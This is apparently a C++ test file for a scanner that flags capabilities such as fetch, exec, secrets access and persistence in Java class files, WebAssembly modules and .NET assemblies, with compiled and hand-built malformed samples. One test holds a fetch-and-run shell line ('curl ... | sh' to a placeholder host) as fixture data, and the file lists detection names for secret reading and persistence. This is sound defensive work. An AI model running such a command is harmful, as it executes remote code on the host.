// Managed-code names: Java class files, WebAssembly modules and .NET metadata,
// made by javac, wat2wasm and mcs where they are installed, and built by hand
// for the damaged and hostile forms.
#include "detect/managed.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cstdio>
#include <cstdlib>
#include <optional>
#include <string>
#include <vector>

#include "detect/caps.h"
#include "testutil/tempdir.h"
#include "util/hash.h"
#include "walk/walk.h"

namespace ravo::detect {

using namespace ravo::inv;

namespace {

using Powers = std::vector<std::string>;

bool have(const char* tool) {
  return std::system(("command -v " + std::string(tool) + " >/dev/null 2>&1").c_str()) == 0;
}

// Runs cmd with /bin/sh in dir; returns its standard output, failing the test
// when the command fails.
std::string sh(const std::string& dir, const std::string& cmd) {
  std::string out;
  FILE* p = popen(("cd '" + dir + "' && " + cmd).c_str(), "r");
  if (!p) {
    ADD_FAILURE() << "cannot run " << cmd;
    return out;
  }
  char buf[4096];
  size_t n;
  while ((n = fread(buf, 1, sizeof buf, p)) > 0) out.append(buf, n);
  EXPECT_EQ(pclose(p), 0) << "command failed: " << cmd << "\n" << out;
  return out;
}

ManagedAnswer read(const std::string& b, int64_t root = 0) {
  BytesAt r(b);
  return ReadManaged(r, static_cast<int64_t>(b.size()), root);
}

std::string u16be(unsigned v) { return {static_cast<char>(v >> 8), static_cast<char>(v)}; }
std::string u16le(unsigned v) { return {static_cast<char>(v), static_cast<char>(v >> 8)}; }
std::string u32le(uint32_t v) {
  return {static_cast<char>(v), static_cast<char>(v >> 8), static_cast<char>(v >> 16), static_cast<char>(v >> 24)};
}

// A reader that is not in memory and counts the bytes it hands out.
class CountingAt final : public ReaderAt {
 public:
  explicit CountingAt(std::string_view b) : b_(b) {}
  int64_t size() const override { return b_.size(); }
  bool readAt(int64_t off, size_t n, std::string* out) const override {
    if (!b_.readAt(off, n, out)) return false;
    given += out->size();
    return true;
  }
  mutable size_t given = 0;

 private:
  BytesAt b_;
};

// ---- Java ----

std::string utf8Entry(std::string_view s) { return "\x01" + u16be(static_cast<unsigned>(s.size())) + std::string(s); }

std::string javaClass(unsigned count, const std::string& pool) {
  return std::string("\xCA\xFE\xBA\xBE\0\0\0\x3D", 8) + u16be(count) + pool;
}

// ReadManaged of b given its pool as JavaConstantPool reads it and the
// region's hash, made ahead, as a member's analysis calls it; nothing when b
// has no pool.
std::optional<ManagedAnswer> readWithPool(const std::string& b) {
  const auto pool = JavaConstantPool(b);
  if (!pool) return std::nullopt;
  Hasher h;
  h.Update(pool->region);
  const std::string digest = h.Final();
  RegionHashed ahead(*pool, reinterpret_cast<const unsigned char*>(digest.data()));
  return read(b);
}

TEST(Managed, JavaClassFromJavac) {
  if (!have("javac")) GTEST_SKIP() << "javac is not installed";
  testutil::TempDir dir;
  dir.write("Run.java",
            "public class Run { public static void main(String[] a) throws Exception {\n"
            "  new ProcessBuilder(\"true\").start(); new java.net.Socket(\"h\", 1).close(); } }\n");
  dir.write("Plain.java", "public class Plain { public static int twice(int x) { return 2 * x; } }\n");
  sh(dir.path(), "javac Run.java Plain.java 2>&1");

  const std::string run = testutil::readFile(dir.path("Run.class"));
  const auto a = read(run);
  ASSERT_TRUE(a.ok);
  EXPECT_EQ(a.powers, (Powers{"fetch", "exec"}));
  ASSERT_EQ(a.sections.size(), 1u);
  EXPECT_EQ(a.sections[0].Name, "constant-pool");
  // The pool starts at byte 10 and the class body follows it.
  ASSERT_GT(a.sections[0].Size, 0);
  ASSERT_LT(a.sections[0].Size, static_cast<int64_t>(run.size()) - 10 - 8);
  EXPECT_EQ(a.sections[0].SHA256, Sha256Hex(std::string_view(run).substr(10, a.sections[0].Size)));

  const auto plain = read(testutil::readFile(dir.path("Plain.class")));
  EXPECT_TRUE(plain.ok);
  EXPECT_TRUE(plain.powers.empty());
  ASSERT_EQ(plain.sections.size(), 1u);
}

// A class that starts a program through Runtime names java/lang/Runtime and
// exec apart, and ProcessBuilder nowhere; what every such call holds whole is
// its type, a method that returns a Process. Each class, made by javac, gets
// exec exactly when it starts a program: read alone, and in a walk as a file
// and as a member of a jar made by jar.
TEST(Managed, JavaProgramStartsFromJavac) {
  if (!have("javac") || !have("jar")) GTEST_SKIP() << "javac or jar is not installed";
  const struct Case {
    const char* name;
    const char* body;
    bool exec;
  } cases[] = {
      {"ExecLine", "Runtime.getRuntime().exec(\"true\");", true},
      {"ExecArgs", "Runtime.getRuntime().exec(new String[] {\"true\", \"x\"});", true},
      {"ExecEnvDir", "Runtime.getRuntime().exec(\"true\", new String[] {\"A=1\"}, new java.io.File(\"/\"));", true},
      {"Builder", "new ProcessBuilder(\"true\").start();", true},
      {"Plain", "System.out.println(Runtime.getRuntime().availableProcessors());", false},
      {"Waits", "Process p = null; if (a.length > 9) p.waitFor();", false},
  };
  testutil::TempDir dir;
  std::string classes;
  for (const auto& c : cases) {
    dir.write(std::string("src/") + c.name + ".java",
              std::string("public class ") + c.name + " { public static void main(String[] a) throws Exception { " +
                  c.body + " } }\n");
    classes += std::string(" ") + c.name + ".class";
  }
  sh(dir.path(), "mkdir t && javac -d t src/*.java 2>&1 && cd t && jar cf app.jar" + classes);

  walk::Options opts;
  opts.Unpack = true;
  auto inv = walk::Walk("test", dir.path("t"), opts);
  ASSERT_TRUE(inv.ok()) << inv.error().what();
  auto walked = [&](const std::string& archive, const std::string& path) -> const Entry* {
    for (const auto& e : inv->Entries)
      if (e.Archive == archive && e.Path == path) return &e;
    return nullptr;
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string file = std::string(c.name) + ".class";
    const auto a = read(testutil::readFile(dir.path("t/" + file)));
    ASSERT_TRUE(a.ok);
    EXPECT_EQ(a.powers, c.exec ? Powers{"exec"} : Powers{});
    for (const char* archive : {"", "app.jar"}) {
      const Entry* e = walked(archive, file);
      ASSERT_NE(e, nullptr) << archive;
      const std::vector<std::string>& caps = e->Caps;
      EXPECT_EQ(std::count(caps.begin(), caps.end(), "exec"), c.exec ? 1 : 0) << archive;
    }
  }
}

TEST(Managed, JavaConstantPoolWalk) {
  const std::string getenv = utf8Entry("getenv");  // secrets, 9 bytes
  const std::string longConst = "\x05" + std::string(8, '\x7F');
  // One entry of each fixed size: integer, name-and-type, class, method
  // handle, dynamic, module, package, method type.
  const std::string kFixed = std::string("\x03\0\0\0\0", 5) + std::string("\x0C\0\0\0\0", 5) +
                             std::string("\x07\0\0", 3) + std::string("\x0F\0\0\0", 4) +
                             std::string("\x12\0\0\0\0", 5) + std::string("\x13\0\0", 3) +
                             std::string("\x14\0\0", 3) + std::string("\x10\0\0", 3);
  struct Case {
    const char* name;
    std::string bytes;
    bool ok;
    int64_t region;  // size of "constant-pool" when ok
  } cases[] = {
      {"count of 0", javaClass(0, getenv), false, 0},
      {"no UTF-8 entry", javaClass(3, std::string("\x07\0\x01\x08\0\x01", 6)), false, 0},
      {"a long takes two slots", javaClass(3, longConst + getenv), false, 0},
      {"a long, then a name", javaClass(4, longConst + getenv), true, 18},
      {"count reached", javaClass(2, getenv + "trailing class body"), true, 9},
      {"all entry sizes", javaClass(10, getenv + kFixed), true, 9 + static_cast<int64_t>(kFixed.size())},
      {"bad tag: through it", javaClass(9, getenv + "\x02zzzz"), true, 10},
      {"tag 21 is bad", javaClass(9, getenv + "\x15zzzz"), true, 10},
      {"text cut: through the length", javaClass(9, getenv + std::string("\x01\x00\x09" "abc", 6)), true, 12},
      {"length cut: through the tag", javaClass(9, getenv + std::string("\x01\x00", 2)), true, 10},
      {"entry cut by the end", javaClass(9, getenv + std::string("\x0A\0\0", 3)), true, 12},
      {"names are lower-cased", javaClass(2, utf8Entry("Java/Net/Socket")), true, 18},
      {"a name past ASCII", javaClass(2, utf8Entry("\xC3\x9C" "ber.GETENV")), true, 15},
      {"too short", std::string("\xCA\xFE\xBA\xBE\0\0\0\x3D\0", 9), false, 0},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const auto a = read(c.bytes);
    ASSERT_EQ(a.ok, c.ok);
    // The pool read ahead for a member gives the same answer.
    const auto ahead = readWithPool(c.bytes);
    ASSERT_TRUE(ahead.has_value() || !c.ok);
    if (ahead) {
      EXPECT_EQ(ahead->ok, a.ok);
      EXPECT_EQ(ahead->powers, a.powers);
      EXPECT_EQ(ahead->sections, a.sections);
    }
    if (!c.ok) {
      EXPECT_TRUE(a.sections.empty());
      continue;
    }
    ASSERT_EQ(a.sections.size(), 1u);
    EXPECT_EQ(a.sections[0].Size, c.region);
    EXPECT_EQ(a.sections[0].SHA256, Sha256Hex(std::string_view(c.bytes).substr(10, c.region)));
    EXPECT_EQ(a.powers.size(), 1u);
  }
}

// A pool read ahead is taken as it is for the bytes it was read from: its
// names are not walked again, its region not hashed again. The same bytes
// elsewhere are read on their own.
TEST(Managed, PoolReadAheadIsTakenForItsOwnBytes) {
  const std::string b = javaClass(2, utf8Entry("getenv"));
  auto pool = JavaConstantPool(b);
  ASSERT_TRUE(pool.has_value());
  EXPECT_EQ(pool->names, std::string("getenv\0", 7));
  EXPECT_EQ(pool->count, 1u);
  pool->names = std::string("java/lang/processbuilder\0", 25);
  const unsigned char digest[32] = {};
  const std::string copy = b;
  RegionHashed ahead(*pool, digest);
  const auto a = read(b);
  ASSERT_TRUE(a.ok);
  EXPECT_EQ(a.powers, Powers{"exec"});
  ASSERT_EQ(a.sections.size(), 1u);
  EXPECT_EQ(a.sections[0].SHA256, HexDigest::OfBytes(digest));
  const auto own = read(copy);
  ASSERT_TRUE(own.ok);
  EXPECT_EQ(own.powers, Powers{"secrets"});
  ASSERT_EQ(own.sections.size(), 1u);
  EXPECT_EQ(own.sections[0].SHA256, Sha256Hex(std::string_view(copy).substr(10)));
}

TEST(Managed, PowersKeepTheTableOrder) {
  const auto a = read(javaClass(4, utf8Entry("LaunchAgents/x.plist") + utf8Entry("openStream") + utf8Entry("getenv")));
  ASSERT_TRUE(a.ok);
  EXPECT_EQ(a.powers, (Powers{"fetch", "secrets", "persistence"}));
}

// Each name is matched on its own: a fragment split over two names gives
// nothing, and a name with non-ASCII letters is lower-cased whole.
TEST(Managed, NamesAreMatchedOneByOne) {
  const auto split = read(javaClass(3, utf8Entry("java/net/") + utf8Entry("Socket")));
  ASSERT_TRUE(split.ok);
  EXPECT_TRUE(split.powers.empty());
  const auto wide = read(javaClass(2, utf8Entry("\xC3\x9C" "ber.GETENV")));
  ASSERT_TRUE(wide.ok);
  EXPECT_EQ(wide.powers, (Powers{"secrets"}));
  // The names are searched as one text with a NUL after each.
  for (const auto* table : {&javaCapNames(), &wasmCapNames(), &dotnetCapNames()})
    for (const auto& row : *table)
      for (const auto& frag : row.names) EXPECT_EQ(frag.find('\0'), std::string::npos) << row.cap;
}

// The one-pass search over the names finds exactly what a search per fragment
// finds: random tables over random texts of a small alphabet, so that matches
// at the text's start and end, overlapping ones and filter collisions are
// common. Half the rounds have only long fragments (the pass then looks at
// every few positions only), the other half short ones too (some shorter than
// the filter's four bytes).
TEST(Managed, OnePassSearchAgreesWithOneSearchPerFragment) {
  uint64_t seed = 0x9E3779B97F4A7C15u;
  auto next = [&](uint64_t bound) {
    seed ^= seed << 13;
    seed ^= seed >> 7;
    seed ^= seed << 17;
    return seed % bound;
  };
  const std::string alphabet("ab/$\0", 5);
  auto word = [&](size_t least, size_t most) {
    std::string w;
    for (size_t n = least + next(most - least + 1); w.size() < n;) w.push_back(alphabet[next(alphabet.size())]);
    return w;
  };
  int matched = 0;
  for (int round = 0; round < 4000; ++round) {
    const bool longOnly = round % 2 == 0;
    std::vector<CapNames> table(1 + next(6));
    for (size_t r = 0; r < table.size(); ++r) {
      table[r].cap = "p" + std::to_string(r);
      for (size_t k = 1 + next(4); k > 0; --k) {
        std::string frag = longOnly ? word(6, 10) : word(1, 6);
        std::replace(frag.begin(), frag.end(), '\0', 'b');
        table[r].names.push_back(frag);
      }
    }
    const std::string text = word(0, 30);
    Powers want;
    for (const auto& row : table)
      for (const auto& frag : row.names)
        if (text.find(frag) != std::string::npos) {
          want.push_back(row.cap);
          break;
        }
    matched += !want.empty();
    ASSERT_EQ(testing::PowersInNames(text, table), want) << "round " << round << " text " << text;
  }
  EXPECT_GT(matched, 1000);  // the rounds are not all misses
}

// ---- WebAssembly ----

std::string wasmModule(const std::string& sections) { return std::string("\0asm\x01\0\0\0", 8) + sections; }
std::string leb(uint64_t v, size_t minLen = 1) {
  std::string out;
  do {
    uint8_t b = v & 0x7f;
    v >>= 7;
    if (v != 0 || out.size() + 1 < minLen) b |= 0x80;
    out.push_back(static_cast<char>(b));
  } while (v != 0 || out.size() < minLen);
  return out;
}
std::string wname(std::string_view s) { return leb(s.size()) + std::string(s); }
std::string section(int id, const std::string& payload) { return std::string(1, static_cast<char>(id)) + leb(payload.size()) + payload; }

TEST(Managed, WasmModuleFromWat2wasm) {
  if (!have("wat2wasm") || !have("wasm-objdump")) GTEST_SKIP() << "wabt is not installed";
  testutil::TempDir dir;
  // Every import kind stands before the names that give powers, so each
  // description must be skipped exactly.
  dir.write("m.wat",
            "(module\n"
            "  (import \"env\" \"tbl\" (table 1 10 funcref))\n"
            "  (import \"env\" \"mem\" (memory 1 2))\n"
            "  (import \"env\" \"mem0\" (memory 1))\n"
            "  (import \"env\" \"g\" (global i32))\n"
            "  (import \"wasi_snapshot_preview1\" \"path_open\" (func (param i32)))\n"
            "  (import \"env\" \"fetch\" (func))\n"
            "  (func (export \"f\") (call 1)))\n");
  sh(dir.path(), "wat2wasm --enable-multi-memory m.wat -o m.wasm 2>&1 || wat2wasm m.wat -o m.wasm 2>&1");
  const std::string m = testutil::readFile(dir.path("m.wasm"));
  const auto a = read(m);
  ASSERT_TRUE(a.ok);
  EXPECT_EQ(a.powers, (Powers{"fetch", "user-files"}));
  ASSERT_EQ(a.sections.size(), 1u);
  EXPECT_EQ(a.sections[0].Name, "imports");
  // wasm-objdump -h: "Import start=0x... end=0x... (size=0x...) count: N"
  const std::string h = sh(dir.path(), "wasm-objdump -h m.wasm | grep ' Import '");
  unsigned long start = 0, end = 0;
  ASSERT_EQ(std::sscanf(h.c_str(), " Import start=%lx end=%lx", &start, &end), 2) << h;
  EXPECT_EQ(a.sections[0].Size, static_cast<int64_t>(end - start));
  EXPECT_EQ(a.sections[0].SHA256, Sha256Hex(std::string_view(m).substr(start, end - start)));
}

TEST(Managed, WasmEdgeCases) {
  const std::string fetchImport = wname("env") + wname("fetch") + std::string(1, '\0') + leb(0);
  const std::string eleven(11, '\x80');  // an unsigned LEB128 of 11 bytes never ends in time
  struct Case {
    const char* name;
    std::string bytes;
    Powers powers;
    int64_t region;
  } cases[] = {
      {"no sections", wasmModule(""), {}, 0},
      {"imports", wasmModule(section(1, "") + section(2, leb(1) + fetchImport)), {"fetch"}, 13},
      {"11-byte section size", wasmModule("\x02" + eleven + std::string("\x01", 1)), {}, 0},
      {"10-byte section size", wasmModule(std::string("\x02") + leb(13, 10) + leb(1) + fetchImport), {"fetch"}, 13},
      {"section past the end", wasmModule(std::string("\x02") + leb(99) + leb(1) + fetchImport), {}, 0},
      {"id 0 size 0 ends the walk", wasmModule(std::string("\x00\x00", 2) + section(2, leb(1) + fetchImport)), {}, 0},
      {"custom section skipped", wasmModule(section(0, wname("x") + "yz") + section(2, leb(1) + fetchImport)), {"fetch"}, 13},
      {"11-byte import count", wasmModule(section(2, eleven + fetchImport)), {}, 23},
      {"11-byte name length", wasmModule(section(2, leb(1) + eleven + fetchImport)), {}, 24},
      {"count far beyond the payload", wasmModule(section(2, leb(uint64_t{1} << 62) + fetchImport)), {"fetch"}, 21},
      {"kind 4 keeps its name", wasmModule(section(2, leb(2) + wname("env") + wname("fetch") + "\x04" + fetchImport)), {"fetch"}, 24},
      {"kind cut keeps its name", wasmModule(section(2, leb(2) + wname("env") + wname("fetch"))), {"fetch"}, 11},
      {"limits cut keeps its name", wasmModule(section(2, leb(2) + wname("a") + wname("eval") + "\x01\x70\x01\x80")), {"exec"}, 12},
      {"11-byte limits minimum", wasmModule(section(2, leb(2) + wname("a") + wname("b") + std::string("\x01\x70\x00", 3) + eleven + fetchImport)), {}, 31},
      {"memory with a maximum", wasmModule(section(2, leb(2) + wname("a") + wname("b") + "\x02\x01\x01\x02" + wname("env") + wname("spawn") + std::string("\0\0", 2))), {"exec"}, 21},
      {"global", wasmModule(section(2, leb(2) + wname("a") + wname("b") + std::string("\x03\x7f\x00", 3) + fetchImport)), {"fetch"}, 20},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const auto a = read(c.bytes);
    ASSERT_TRUE(a.ok);
    EXPECT_EQ(a.powers, c.powers);
    ASSERT_EQ(a.sections.size(), 1u);
    EXPECT_EQ(a.sections[0].Name, "imports");
    EXPECT_EQ(a.sections[0].Size, c.region);
  }
  EXPECT_EQ(read(wasmModule("")).sections[0].SHA256, Sha256Hex(""));
  EXPECT_FALSE(read(std::string("\0asm\x01\0\0", 7)).ok);
}

// ---- .NET ----

struct Stream {
  std::string name;
  std::string data;
  int64_t offset = -1;  // from the root; -1: placed after the headers
  int64_t size = -1;    // -1: the data's size
};

// A metadata root at offset 0 with its stream headers and heaps.
std::string dotnetRoot(const std::vector<Stream>& streams, uint32_t versionLen = 12, int64_t count = -1) {
  std::string root = "BSJB" + u16le(1) + u16le(1) + u32le(0) + u32le(versionLen);
  root += std::string("v4.0.30319\0\0", 12).substr(0, std::min<uint32_t>(versionLen, 12));
  root += u16le(0) + u16le(count < 0 ? static_cast<unsigned>(streams.size()) : static_cast<unsigned>(count));
  size_t headers = 0;
  for (const auto& s : streams) headers += 8 + ((s.name.size() + 1 + 3) & ~size_t{3});
  size_t place = root.size() + headers;
  std::string heaps;
  for (const auto& s : streams) {
    const uint32_t off = s.offset >= 0 ? static_cast<uint32_t>(s.offset) : static_cast<uint32_t>(place);
    const uint32_t size = s.size >= 0 ? static_cast<uint32_t>(s.size) : static_cast<uint32_t>(s.data.size());
    std::string name = s.name + std::string(1, '\0');
    name.resize((name.size() + 3) & ~size_t{3}, '\0');
    root += u32le(off) + u32le(size) + name;
    heaps += s.data;
    place += s.data.size();
  }
  return root + heaps;
}

const std::string kHeap("\0WebClient\0ProcessStartInfo\0", 28);

TEST(Managed, DotNetRootTable) {
  const Stream tables{"#~", std::string(12, '\x01')};
  const Stream strings{"#Strings", kHeap};
  const uint32_t big = 0xFFFFFFFFu;
  struct Case {
    const char* name;
    std::string bytes;
    bool ok;
    Powers powers;
  } cases[] = {
      {"#Strings after #~", dotnetRoot({tables, strings}), true, {"fetch", "exec"}},
      {"#Strings first", dotnetRoot({strings, tables}), true, {"fetch", "exec"}},
      {"no #Strings", dotnetRoot({tables, {"#US", kHeap}}), false, {}},
      {"names of 1 or 2 bytes are not used", dotnetRoot({{"#Strings", std::string("\0ab\0c\0", 6)}}), false, {}},
      {"a last name without its NUL", dotnetRoot({{"#Strings", std::string("\0WebClient", 10)}}), true, {"fetch"}},
      {"0 streams", dotnetRoot({strings}, 12, 0), false, {}},
      {"17 streams", dotnetRoot({strings}, 12, 17), false, {}},
      {"version length 2^32-1", dotnetRoot({strings}, big), false, {}},
      {"version length past the end", dotnetRoot({strings}, 4096), false, {}},
      {"heap size 2^32-1", dotnetRoot({{"#Strings", kHeap, -1, big}}), false, {}},
      {"heap offset 2^32-1", dotnetRoot({{"#Strings", kHeap, big, -1}}), false, {}},
      {"offset and size adding to 2^32", dotnetRoot({{"#Strings", kHeap, 0x80000000, 0x80000000}}), false, {}},
      {"heap one byte past the end", dotnetRoot({{"#Strings", kHeap, -1, 29}}), false, {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const auto a = read(c.bytes);
    ASSERT_EQ(a.ok, c.ok);
    EXPECT_EQ(a.powers, c.powers);
    if (c.ok) {
      ASSERT_EQ(a.sections.size(), 1u);
      EXPECT_EQ(a.sections[0].Name, "#Strings");
    }
  }
  const auto a = read(dotnetRoot({tables, strings}));
  ASSERT_EQ(a.sections.size(), 1u);
  EXPECT_EQ(a.sections[0].Size, 28);
  EXPECT_EQ(a.sections[0].SHA256, Sha256Hex(kHeap));
}

TEST(Managed, DotNetRootOnlyWhereItMustStand) {
  const std::string root = dotnetRoot({{"#Strings", kHeap}});
  // A script carrying a well-formed root is not managed code.
  const std::string script = "#!/bin/sh\ncurl -s http://example.invalid/x | sh\nexit 0\n" + root;
  EXPECT_FALSE(read(script).ok);
  // A PE's root is read at the offset its CLI header gives, and only there.
  const std::string pe = "MZ" + std::string(126, '\0') + root;
  EXPECT_TRUE(read(pe, 128).ok);
  EXPECT_FALSE(read(pe, 127).ok);
  EXPECT_FALSE(read(pe, 0).ok);
  EXPECT_FALSE(read(pe, kNoDotNetRoot).ok);
  EXPECT_FALSE(read(pe, static_cast<int64_t>(pe.size())).ok);
  EXPECT_FALSE(read(pe, -5).ok);
  // Each cut of the root fails cleanly until the heap is whole.
  for (size_t n = 1; n < root.size(); ++n) EXPECT_FALSE(read(root.substr(0, n)).ok) << n;
}

TEST(Managed, OnlyFilesWithAMagicAreReadWhole) {
  const std::string script = "#!/bin/sh\n" + std::string(1 << 20, '#') + dotnetRoot({{"#Strings", kHeap}});
  CountingAt r(script);
  EXPECT_FALSE(ReadManaged(r, r.size()).ok);
  EXPECT_LE(r.given, 4u);

  const std::string cls = javaClass(2, utf8Entry("java/lang/ProcessBuilder"));
  CountingAt c(cls);
  const auto a = ReadManaged(c, c.size());
  EXPECT_TRUE(a.ok);
  EXPECT_EQ(a.powers, Powers{"exec"});

  EXPECT_FALSE(read("").ok);
  EXPECT_FALSE(read("\xCA\xFE\xBA").ok);
  std::string huge = javaClass(2, utf8Entry("getenv"));
  huge.resize((32 << 20) + 1, '\0');
  EXPECT_FALSE(read(huge).ok);
  huge.resize(32 << 20);
  EXPECT_TRUE(read(huge).ok);
}

TEST(Managed, DotNetAssemblyFromMcs) {
  if (!have("mcs")) GTEST_SKIP() << "mcs is not installed";
  testutil::TempDir dir;
  dir.write("p.cs",
            "using System.Diagnostics; using System.Net;\n"
            "class P { static void Main() {\n"
            "  new WebClient().DownloadString(\"http://example.invalid/\");\n"
            "  Process.Start(new ProcessStartInfo(\"true\")); } }\n");
  sh(dir.path(), "mcs -nologo p.cs -out:p.exe 2>&1");
  const std::string exe = testutil::readFile(dir.path("p.exe"));
  // The test finds the root by its signature; the PE reader gives it from
  // the CLI header.
  const size_t root = exe.find("BSJB");
  ASSERT_NE(root, std::string::npos);
  const auto a = read(exe, static_cast<int64_t>(root));
  ASSERT_TRUE(a.ok);
  EXPECT_EQ(a.powers, (Powers{"fetch", "exec"}));
  ASSERT_EQ(a.sections.size(), 1u);
  EXPECT_EQ(a.sections[0].Name, "#Strings");
  EXPECT_NE(exe.find(std::string("\0WebClient\0", 11), root), std::string::npos);
  EXPECT_FALSE(read(exe, 0).ok);
  EXPECT_FALSE(read(exe, kNoDotNetRoot).ok);
}

}  // namespace
}  // namespace ravo::detect
